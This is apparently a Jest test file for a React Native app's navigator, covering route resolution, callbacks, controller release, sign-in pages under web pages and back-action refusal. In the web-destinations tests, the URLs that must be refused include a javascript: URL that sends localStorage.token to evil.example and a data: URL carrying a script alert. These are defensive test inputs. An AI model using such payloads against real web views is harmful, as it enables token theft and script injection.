/*
 * Drives Navigate over a mounted AppNavigator and judges the outcome by the text its screens
 * render. Most screens print their arguments as JSON, so one expected string fixes the
 * destination, its arguments and their order. The cases cover how destinations resolve, what
 * callbacks receive, when route controllers are released, what lies beneath a web page and how a
 * screen refuses the back action. The controller list, the refusal flag, the container and the
 * session are shared, and are reset before each test.
 */
import { act, render, screen } from '@testing-library/react-native';
import { useEffect } from 'react';
import { Text } from 'react-native';

import { captureLog } from '@/core/testing/logLines';
import { Container } from '@/state/container';
import { Controller } from '@/state/Controller';
import { useController } from '@/state/useController';

import { AppNavigator } from '../AppNavigator';
import type { AppRoute } from '../AppRoute';
import { handleBackAction, useBackAction } from '../backHandler';
import { Navigate } from '../Navigate';
import { RouteType } from '../RouteType';
import { setSessionReader } from '../sessionAccess';
import { useRouteParams } from '../useRouteParams';

/**
 * Called without a path, useRouteParams applies no reader, so arguments print as they arrived:
 * "/tabPage?index=1" shows the text "1", which the tab reader would have turned into an absent
 * index.
 */
function ParamsScreen({ label }: { label: string }) {
  const params = useRouteParams();
  return <Text>{`${label} ${JSON.stringify(params)}`}</Text>;
}

/** The borrow form's arguments as its reader answers them, keys in order (absent ones left out). */
function BorrowParamsScreen() {
  const params = useRouteParams('/borrowFormPage');
  // The array given to JSON.stringify both picks and orders the keys, so the text does not depend
  // on how the arguments were merged. An amount the reader turned down is still a key, holding
  // undefined, and JSON leaves it out.
  return <Text>{`borrow ${JSON.stringify(params, Object.keys(params).sort())}`}</Text>;
}

/**
 * Counts its closings instead of keeping a flag, so a controller released twice shows as 2.
 */
class VerifiedController extends Controller {
  closed = 0;
  override onClose(): void {
    this.closed += 1;
  }
}

/**
 * Holds the controllers the screen's factory has made, oldest first, whether closed or not; the
 * tests read the count of each.
 */
const closedControllers: VerifiedController[] = [];

function VerifiedScreen() {
  const controller = useController(VerifiedController, () => {
    const created = new VerifiedController();
    closedControllers.push(created);
    return created;
  });
  return <Text>{`verified ${controller.closed}`}</Text>;
}

/**
 * Read at the moment of each back action, so a test can change the answer without drawing the
 * screen again.
 */
let refuseBack = false;
function GuardedScreen() {
  useBackAction(() => refuseBack);
  return <Text>guarded</Text>;
}

/**
 * "/tabPage" is left out on purpose of the cases below: it has to resolve to "/", and an unknown
 * key to "/unknownPage".
 */
const routes: AppRoute[] = [
  { path: '/webViewPage', screen: () => <ParamsScreen label="web" /> },
  { path: '/', screen: () => <ParamsScreen label="tabs" /> },
  { path: '/unknownPage', screen: () => <ParamsScreen label="unknown" /> },
  { path: '/loginPage', screen: () => <ParamsScreen label="login" /> },
  { path: '/verifiedPage', screen: VerifiedScreen },
  { path: '/helpPage', screen: GuardedScreen },
  { path: '/borrowFormPage', screen: BorrowParamsScreen },
];

/**
 * Waits for the start-up screen, so the navigator is drawn before a test navigates. That screen
 * comes from initialScreen, not from the table, which is why its text differs from that of "/".
 */
async function mount() {
  await render(<AppNavigator initialScreen={() => <Text>start</Text>} routes={routes} />);
  await screen.findByText('start');
}

async function go(action: () => void) {
  await act(async () => {
    action();
  });
}

beforeEach(() => {
  // Signed out unless a test sets another reader; this decides whether a web address brings the
  // sign-in page along.
  setSessionReader({ token: () => undefined, accessToken: () => undefined });
  Container.reset();
  // Emptied in place, because the screen's factory keeps pushing to this same array.
  closedControllers.length = 0;
  refuseBack = false;
});

describe('Navigate over the stack', () => {
  // Query values arrive decoded ("a%20b" becomes "a b"), and needLogin follows them as the text
  // "false". A path with an extra segment still opens its screen, while a key that matches no
  // route opens the unknown page with no arguments at all.
  it.each([
    ['/tabPage', 'tabs {"needLogin":"false"}'],
    ['/tabPage?index=1', 'tabs {"index":"1","needLogin":"false"}'],
    ['/verifiedPage/extra', 'verified 0'],
    ['/helpPage', 'guarded'],
    ['/loginPage?from=a%20b', 'login {"from":"a b","needLogin":"false"}'],
    ['noSuchKey', 'unknown {}'],
  ])('push(%j) shows %j', async (route, text) => {
    await mount();
    await go(() => Navigate.pushDestination(route));
    expect(await screen.findByText(text)).toBeTruthy();
  });

  // readRouteArgs copies what arrived and lays the reader's answers over it. So "bankCard" comes
  // through although the reader does not handle it, while 4000, which is not among LOAN_AMOUNTS,
  // is covered by the reader's undefined.
  it.each<[string, () => void, string]>([
    ['without arguments', () => Navigate.push('/borrowFormPage'), 'borrow {"needLogin":"false"}'],
    [
      "with the caller's amount",
      () => Navigate.push('/borrowFormPage', { params: { amount: '3000' } }),
      'borrow {"amount":"3000","needLogin":"false"}',
    ],
    [
      'from a query',
      () => Navigate.pushDestination('/borrowFormPage?bankCard=x'),
      'borrow {"bankCard":"x","needLogin":"false"}',
    ],
    [
      'with an amount not on offer, from a query',
      () => Navigate.pushDestination('/borrowFormPage?amount=4000'),
      'borrow {"needLogin":"false"}',
    ],
  ])(
    'gives the borrow form the amount and the card its reader takes (the form keeps its own otherwise), %s',
    async (_name, open, text) => {
      await mount();
      await go(open);
      expect(await screen.findByText(text)).toBeTruthy();
    },
  );

  it('hands the popped result to the pusher callback, and nothing after offAll', async () => {
    await mount();
    const results: unknown[] = [];
    await go(() => Navigate.push('/loginPage', { callback: (r) => results.push(r) }));
    await go(() => Navigate.pop(true));
    await screen.findByText('start');
    await go(() => Navigate.push('/loginPage', { callback: (r) => results.push(r) }));
    await go(() => Navigate.pop());
    // Exact: a pop without a result still calls back, with nothing.
    expect(results).toStrictEqual([true, undefined]);

    // Three callbacks are left waiting, each tagged with its page, so a stray call after the
    // replacement would show where it came from.
    await go(() => Navigate.push('/loginPage', { callback: (r) => results.push(['login', r]) }));
    await go(() => Navigate.push('/verifiedPage', { callback: (r) => results.push(['verified', r]) }));
    await go(() =>
      Navigate.pushWebView('https://h5.example/p', { callback: (r) => results.push(['web', r]) }),
    );
    await go(() => Navigate.offAll('/tabPage'));
    await screen.findByText('tabs {"needLogin":"false"}');
    expect(Navigate.canPop()).toBe(false);
    expect(results).toStrictEqual([true, undefined]);
  });

  it('carries out a navigation asked for before the navigator is ready, once', async () => {
    function StartScreen() {
      // Effects of a child run before those of its parents, so this push is made while the
      // navigator around the screen is still being set up and has to be kept until it is ready.
      useEffect(() => Navigate.push('/loginPage'), []);
      return <Text>start</Text>;
    }
    // Rendered directly because mount waits for "start", which the sign-in page may already cover
    // here.
    await render(<AppNavigator initialScreen={StartScreen} routes={routes} />);
    expect(await screen.findByText('login {"needLogin":"false"}')).toBeTruthy();
    await go(() => Navigate.pop());
    expect(await screen.findByText('start')).toBeTruthy();
    // One pop must empty the stack down to the start-up screen; a request carried out twice would
    // leave a second sign-in page to pop.
    expect(Navigate.canPop()).toBe(false);
  });

  it('does nothing for a pop on the first screen', async () => {
    await mount();
    // The navigation library reports an action no navigator handled through console.error in
    // development, so a quiet console shows that the pop was not passed on to it.
    const errors = jest.spyOn(console, 'error');
    try {
      await go(() => Navigate.pop(true));
      expect(screen.getByText('start')).toBeTruthy();
      expect(errors).not.toHaveBeenCalled();
    } finally {
      errors.mockRestore();
    }
    // The true given to the ignored pop must not linger: the next pushed page reports undefined,
    // from its own pop.
    const results: unknown[] = [];
    await go(() => Navigate.push('/loginPage', { callback: (r) => results.push(r) }));
    await go(() => Navigate.pop());
    expect(await screen.findByText('start')).toBeTruthy();
    expect(results).toStrictEqual([undefined]);
  });

  it('releases the controllers of a route when it leaves the stack', async () => {
    await mount();
    await go(() => Navigate.push('/verifiedPage'));
    await screen.findByText('verified 0');
    expect(Container.isRegistered(VerifiedController)).toBe(true);
    await go(() => Navigate.pop());
    expect(Container.isRegistered(VerifiedController)).toBe(false);
    expect(closedControllers.map((c) => c.closed)).toEqual([1]);
  });

  it('gives a screen that replaces the whole stack with one of its own type a fresh controller', async () => {
    await mount();
    await go(() => Navigate.push('/verifiedPage'));
    await screen.findByText('verified 0');
    await go(() => Navigate._pushOfType('/verifiedPage?again=1', RouteType.offAll));
    await screen.findByText('verified 0');
    // Both screens read "verified 0", so the counts tell them apart: the first controller closed
    // once, the second not at all.
    expect(closedControllers.map((c) => c.closed)).toEqual([1, 0]);
    // Both controllers are registered under the same class, so releasing the old one must not take
    // the new registration with it.
    expect(Container.find(VerifiedController)).toBe(closedControllers[1]);
  });

  it('sends a web address without params to the sign-in page, then the web page above it', async () => {
    await mount();
    // Signed out and without params, the address puts two pages on the stack, and its http scheme
    // is raised to https.
    await go(() => Navigate.pushDestination('http://example.com/a'));
    expect(await screen.findByText('web {"url":"https://example.com/a"}')).toBeTruthy();
    await go(() => Navigate.pop());
    expect(await screen.findByText('login {"needLogin":"false"}')).toBeTruthy();
  });

  describe('web destinations', () => {
    /** The requested destinations under the top screen, from the top down (the start-up screen is "/"). */
    async function routesBelow(): Promise<string[]> {
      // Uses the stack up: each pop is followed by a look at what it uncovered, so the top screen
      // itself is not listed. With the start-up screen, the sign-in page and a web page, the
      // answer is "/loginPage", then "/"; a replaced stack gives an empty list.
      const below: string[] = [];
      while (Navigate.canPop()) {
        await go(() => Navigate.pop());
        below.push(Navigate.currentRoute);
      }
      return below;
    }

    const WEB = 'web {"url":"https://h5.example/p"}';
    // Each row gives its name, the session token (undefined is signed out), the call, the text on
    // top and the destinations beneath. The sign-in page appears beneath only for an address
    // opened signed out without needLogin "false"; pushWebView does not add it.
    it.each<[string, string | undefined, () => void, string, string[]]>([
      [
        'a web address, signed out',
        undefined,
        () => Navigate.pushDestination('https://h5.example/p'),
        WEB,
        ['/loginPage', '/'],
      ],
      ['a web address, signed in', 'tok', () => Navigate.pushDestination('http://h5.example/p'), WEB, ['/']],
      [
        'a web address with needLogin "false" in its params',
        undefined,
        () =>
          Navigate.pushDestination('https://h5.example/p', { params: { needLogin: 'false', isFull: true } }),
        'web {"url":"https://h5.example/p","needLogin":"false","isFull":true}',
        ['/'],
      ],
      [
        'a web address replacing the stack',
        'tok',
        () => Navigate._pushOfType('https://h5.example/p', RouteType.offAll),
        WEB,
        [],
      ],
      [
        'a web address that needs no sign-in, replacing the stack',
        undefined,
        () =>
          Navigate._pushOfType('https://h5.example/p', RouteType.offAll, undefined, { needLogin: 'false' }),
        'web {"url":"https://h5.example/p","needLogin":"false"}',
        [],
      ],
      [
        'a web page replacing the stack',
        undefined,
        () => Navigate.pushWebView('http://h5.example/p', { offAll: true }),
        WEB,
        [],
      ],
      [
        'a loopback page, not upgraded',
        undefined,
        () => Navigate.pushWebView('http://127.0.0.1:8080/page'),
        'web {"url":"http://127.0.0.1:8080/page"}',
        ['/'],
      ],
    ])('%s', async (_name, token, open, top, below) => {
      // Set before the navigation, which looks at the session to choose its pages.
      setSessionReader({ token: () => token, accessToken: () => token });
      await mount();
      await go(open);
      expect(await screen.findByText(top)).toBeTruthy();
      expect(await routesBelow()).toEqual(below);
    });

    it('abandons a web address whose params carry no needLogin', async () => {
      await mount();
      // Giving params at all changes the outcome: the same address without any opens above the
      // sign-in page, but params lacking needLogin open nothing.
      await go(() => Navigate.pushDestination('https://h5.example/p', { params: { isFull: true } }));
      expect(Navigate.canPop()).toBe(false);
      expect(screen.queryByText(/^web /)).toBeNull();
    });

    // The first and last rows hold "http" further along, so finding it somewhere in the text is
    // not enough. The log line names the scheme alone, not the address.
    it.each([
      ['javascript:fetch("//evil.example/?"+localStorage.token)//http', 'javascript:'],
      ['data:text/html,<script>alert(1)</script>', 'data:'],
      ['file:///sdcard/a.html', 'file:'],
      ['h5.example/p?next=https://h5.example/', '(no scheme)'],
    ])('opens no web page for %s, which is not a web address', async (url, scheme) => {
      await mount();
      const log = captureLog();
      await go(() => Navigate.pushWebView(url));
      // Logging is given back before the assertions; the captured lines stay readable.
      log.restore();
      expect(Navigate.canPop()).toBe(false);
      expect(screen.queryByText(/^web /)).toBeNull();
      expect(log.lines).toContain(`web page refused, not a web address ------------------- ${scheme}`);
    });

    it('stacks a web page on a web page', async () => {
      await mount();
      await go(() => Navigate.pushWebView('https://h5.example/a'));
      await go(() => Navigate.pushWebView('https://h5.example/b'));
      expect(await screen.findByText('web {"url":"https://h5.example/b"}')).toBeTruthy();
      // The page beneath is listed by its route path, without its address, and no sign-in page
      // lies between although nobody is signed in.
      expect(await routesBelow()).toEqual(['/webViewPage', '/']);
    });
  });

  it('lets a screen refuse the back action', async () => {
    await mount();
    await go(() => Navigate.push('/helpPage'));
    await screen.findByText('guarded');
    refuseBack = true;
    // Asserted inside the action because go drops its result. True means the action was used, for
    // a refusal and a pop alike, so the text on screen has to tell which it was.
    await go(() => expect(handleBackAction()).toBe(true));
    expect(screen.getByText('guarded')).toBeTruthy();
    refuseBack = false;
    await go(() => expect(handleBackAction()).toBe(true));
    expect(await screen.findByText('start')).toBeTruthy();
    // With the start-up screen alone there is nothing to close, and false lets the system leave
    // the client.
    await go(() => expect(handleBackAction()).toBe(false));
  });
});
